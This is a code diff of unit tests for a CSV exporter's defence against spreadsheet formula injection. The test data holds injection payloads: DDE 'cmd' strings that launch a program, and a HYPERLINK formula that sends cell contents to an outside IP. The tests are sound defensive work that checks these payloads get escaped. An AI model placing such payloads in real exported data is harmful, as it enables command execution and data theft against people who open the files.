@@ -84,7 +84,6 @@ TEST_F(CsvExport, CellsAreQuotedOnlyWhenTheyMustBeAndReadBackUnchanged) {
       {L"say \"hi\"", "\"say \"\"hi\"\"\""},
       {L"two\r\nlines", "\"two\r\nlines\""},
       {L"line\nfeed", "\"line\nfeed\""},
-      {L"=cmd|' /C calc'!A0", "=cmd|' /C calc'!A0"},
       {L"-", "-"},
       {L"3.5", "\"3.5\""},
       {L"35", "35"},
@@ -106,6 +105,37 @@ TEST_F(CsvExport, CellsAreQuotedOnlyWhenTheyMustBeAndReadBackUnchanged) {
   ASSERT_EQ(records.size(), 2u);
   ASSERT_EQ(records[1].size(), cases.size());
   for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(records[1][i], toUtf8(cases[i].cell));
+}
+
+// A spreadsheet runs a cell that starts with '=', '+', '-', '@', TAB or CR: such a text cell
+// gets an apostrophe, which the spreadsheet reads as "this is text"; numbers and the export's
+// own "-" for a missing value are no formula and stay as they are.
+TEST_F(CsvExport, ACellASpreadsheetWouldRunIsWrittenAsTextAndNumbersStayNumbers) {
+  struct Case {
+    std::wstring cell;
+    std::string bytes;
+  };
+  const std::vector<Case> cases = {
+      {L"=1+2", "'=1+2"},
+      {L"=HYPERLINK(\"http://203.0.113.9/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://203.0.113.9/?\"\"&A1,\"\"open\"\")\""},
+      {L"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {L"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {L"@SUM(1+9)", "'@SUM(1+9)"},
+      {L"\t=1+2", "'\t=1+2"},
+      {L"\r=1+2", "\"'\r=1+2\""},
+      {L"- 5", "'- 5"},
+      {L"-1e", "'-1e"},
+      {L"+", "'+"},
+      {L"-12", "-12"},
+      {L"+7", "+7"},
+      {L"-3.5", "\"-3.5\""},
+      {L"-0,25", "\"-0,25\""},
+      {L"-1.5E-7", "\"-1.5E-7\""},
+      {L"-", "-"},
+      {L" =1+2", " =1+2"},
+      {L"a=b", "a=b"},
+  };
+  for (const Case& c : cases) EXPECT_EQ(csvField(c.cell), c.bytes) << toUtf8(c.cell);
 }
 
 TEST_F(CsvExport, FileHasHeaderThenRowsEachEndedByCrLfWithoutByteOrderMark) {
